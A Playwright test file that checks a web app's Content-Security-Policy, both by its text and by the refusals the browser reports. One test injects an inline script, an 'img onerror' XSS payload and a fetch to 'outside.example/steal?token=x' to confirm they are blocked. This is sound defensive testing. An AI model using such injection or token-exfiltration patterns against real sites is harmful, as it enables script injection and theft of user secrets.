/*
 * Checks the page's Content-Security-Policy by its text and by its effect in a running browser.
 * watchViolations collects refusals in an array on the window, violations reads that array back,
 * and policyOf turns the meta tag into a lookup by directive. One test expects an ordinary start
 * to cause no refusal; the other provokes three and expects them to be reported. The watcher must
 * be installed before the page is opened, or early refusals would be missed.
 */
import { Page } from '@playwright/test';

import { expect, test } from '../support/fixtures';

interface Violation {
  directive: string;
  blocked: string;
}

/** Records every refusal of the page's content policy from the first instant. */
async function watchViolations(page: Page): Promise<void> {
  // An init script runs before the page's own scripts, so the listener is in place when the first
  // resource is judged. It runs again at each load, which starts the list afresh.
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __violations: typeof seen }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }));
  });
}

/**
 * Returns a copy of the list as it stands now. Refusals arrive as events, so a caller that has
 * just caused one has to poll.
 */
const violations = (page: Page): Promise<Violation[]> => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);

/** The page's policy as directive name → sources. */
async function policyOf(page: Page): Promise<Record<string, string[]>> {
  const text = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(text).not.toBeNull();
  // A part such as "object-src 'none'" becomes the key "object-src" with the list ["'none'"]. A
  // closing semicolon merely adds an empty name with no sources.
  return Object.fromEntries((text ?? '').split(';').map((part) => part.trim().split(/\s+/)).map(([name, ...sources]) => [name, sources]));
}

test.describe('content policy of the page', () => {
  test('names the build\'s servers, and the app starts under it without a single refusal', async ({ page, store, otherStore }) => {
    await watchViolations(page);
    await page.goto(store.url);
    await expect(page).toHaveURL(/\/tabs\/home$/);
    await expect(page.getByText('Farmacia San Michele').first()).toBeVisible();
    await expect.poll(async () => (await store.calls('version/2')).length).toBe(1);

    const policy = await policyOf(page);
    expect(policy['script-src']).toEqual(["'self'", 'https://js.stripe.com', 'https://*.js.stripe.com']);
    expect(policy['object-src']).toEqual(["'none'"]);
    // Replacing only the leading "http" turns http into ws and https into wss. arrayContaining
    // allows further sources beside those named.
    expect(policy['connect-src']).toEqual(expect.arrayContaining(["'self'", store.url, otherStore.url, store.url.replace(/^http/, 'ws')]));
    expect(policy['frame-src']).not.toContain(store.url);

    // The stylesheet is a plain link, not one switched on by an inline handler the policy would stop.
    const sheets = await page.evaluate(() =>
      [...document.querySelectorAll('link[rel="stylesheet"]')].map((link) => ({ media: (link as HTMLLinkElement).media, rules: (link as HTMLLinkElement).sheet?.cssRules.length ?? 0 })),
    );
    expect(sheets.length).toBeGreaterThan(0);
    for (const sheet of sheets) {
      expect(sheet.media).not.toBe('print');
      // A sheet that was refused or failed to load has no rules, so a count above 0 shows that it
      // was really applied.
      expect(sheet.rules).toBeGreaterThan(0);
    }
    expect(await violations(page)).toEqual([]);
  });

  test('an injected inline script does not run, and a call to a host the build does not know is refused', async ({ page, store }) => {
    await watchViolations(page);
    await page.goto(store.url);
    await page.waitForFunction(() => window.appTestDriver !== undefined);

    const outcome = await page.evaluate(async () => {
      // Built as an element because a script tag written through innerHTML is not run by browsers
      // even without a policy, and would prove nothing.
      const script = document.createElement('script');
      script.textContent = 'window.__injected = 1';
      document.body.append(script);
      const image = document.createElement('div');
      image.innerHTML = '<img src="x" onerror="window.__injected = 2">';
      document.body.append(image);
      // The inline handler would run on this error event. Waiting for it makes sure the value read
      // below is final.
      await new Promise((done) => image.querySelector('img')?.addEventListener('error', done));
      let fetched = 'answered';
      try {
        await fetch('https://outside.example/steal?token=x');
      } catch {
        fetched = 'refused';
      }
      return { injected: (window as unknown as { __injected?: number }).__injected ?? null, fetched };
    });
    // null means that neither the script (1) nor the handler (2) set the value.
    expect(outcome).toEqual({ injected: null, fetched: 'refused' });
    await expect
      .poll(async () => (await violations(page)).map((v) => v.directive).sort())
      .toEqual(['connect-src', 'script-src-attr', 'script-src-elem']);
    expect((await violations(page)).find((v) => v.directive === 'connect-src')?.blocked).toMatch(/^https:\/\/outside\.example/);
  });
});
